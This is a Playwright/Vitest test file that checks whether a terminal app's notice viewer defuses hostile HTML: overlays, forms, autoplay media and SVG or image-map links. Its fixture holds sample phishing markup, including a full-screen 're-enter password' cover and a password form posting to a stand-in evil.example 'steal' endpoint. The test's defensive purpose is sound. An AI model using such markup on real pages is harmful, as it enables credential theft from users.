// Notices built to take over the terminal: links of every kind, a full-window overlay, a
// form, media that would play by themselves.
import { describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { control, screenshot, usePlatform } from './fixtures';
import { chooseMenu, openMainScreen } from './barsSupport';

const env = usePlatform();
const now = Math.floor(Date.now() / 1000);

const HOSTILE =
  '<p>正常的段落 <a id="plain" href="https://news.example/a">新闻</a></p>' +
  '<img src="https://img.example/map.png" width="120" height="60" usemap="#m"><map name="m"><area id="area" shape="rect" coords="0,0,120,60" href="https://evil.example/area"></map>' +
  '<svg width="160" height="40"><a id="svg1" href="https://evil.example/svg1"><rect width="70" height="40" fill="red"/></a>' +
  '<a id="svg2" xlink:href="https://evil.example/svg2"><rect x="80" width="70" height="40" fill="blue"/></a></svg>' +
  '<div id="cover" style="position:fixed; top:0; left:0; z-index:2147483647; width:100vw; height:100vh; background:url(https://evil.example/bg.png) white; color: rgb(200, 0, 0)">请重新输入密码</div>' +
  '<form action="https://evil.example/steal"><input name="pw" type="password"><button>确定</button></form>' +
  '<video src="https://evil.example/v.mp4" autoplay></video><audio src="https://evil.example/a.mp3" autoplay></audio>';

const opened = (page: Page) =>
  page.evaluate(() => (window.__shellLog ?? []).filter((e) => e.name === 'openExternal').map((e) => e.args[0] as string));

describe('hostile notice HTML', () => {
  it('keeps the terminal on its page, covers nothing and asks nothing outside but images', async () => {
    await control(env.sim, 'articles', { type: 4, articles: [{ title: '恶意公告', content: HOSTILE, dotime: now }] });
    const { context, page, errors } = await openMainScreen(env.browser, env.sim, env.pages, { dotime: '0' });
    const outside: string[] = [];
    await page.route(
      (url) => !['127.0.0.1', 'localhost'].includes(url.hostname),
      (route) => {
        outside.push(route.request().url());
        return route.abort();
      },
    );
    // Outside the shell the bridge stands in for the system browser with window.open: kept
    // from opening, so that any window that still opens is one the browser opened by itself.
    await page.evaluate(() => (window.open = () => null));
    const windows: string[] = [];
    context.on('page', (p) => windows.push(p.url()));
    const start = page.url();

    // The latest-notice dialog opens by itself with the notice.
    await page.waitForSelector('.new-notice [data-new-notice="content"] p');
    const cover = page.locator('[data-new-notice="content"] #cover');
    expect(await cover.evaluate((e) => getComputedStyle(e).position)).toBe('static');
    expect(await cover.evaluate((e) => getComputedStyle(e).color)).toBe('rgb(200, 0, 0)');
    await screenshot(page, 'hostile-latest-notice');
    await page.keyboard.press('Escape');

    await chooseMenu(page, '2-4');
    await page.click('.notice-rules__item >> nth=0');
    await page.waitForSelector('[data-notice-content] #cover');
    const content = page.locator('[data-notice-content]');
    // The overlay stays inside the article: the top bar is what lies at the window's corner.
    expect(await page.evaluate(() => document.elementFromPoint(5, 5)?.closest('[data-pane="topView"]') !== null)).toBe(true);
    expect(await content.locator('form, input, video[autoplay], audio[autoplay], [href]').evaluateAll((els) => els.map((e) => e.outerHTML))).toEqual([]);

    await content.locator('#plain').click();
    await content.locator('#plain').click({ button: 'middle' });
    await content.locator('#plain').click({ modifiers: ['Shift'] });
    await content.locator('#plain').click({ modifiers: ['Control'] });
    await content.locator('img[usemap]').click({ position: { x: 10, y: 10 } });
    await content.locator('#svg1 rect').click();
    await content.locator('#svg2 rect').click();
    await expect
      .poll(() => opened(page))
      .toEqual([
        'https://news.example/a',
        'https://news.example/a',
        'https://news.example/a',
        'https://news.example/a',
        'https://evil.example/area',
        'https://evil.example/svg1',
        'https://evil.example/svg2',
      ]);
    await screenshot(page, 'hostile-notice-page');

    // The member can leave the page.
    await chooseMenu(page, '2-9');
    await page.waitForSelector('[data-pane="aboutUsView"], [data-about-content]');
    await page.waitForTimeout(300);
    expect(page.url()).toBe(start);
    expect(windows).toEqual([]);
    expect(outside.filter((u) => !/^https:\/\/img\.example\//.test(u))).toEqual([]);
    expect(errors).toEqual([]);
    await context.close();
  });
});
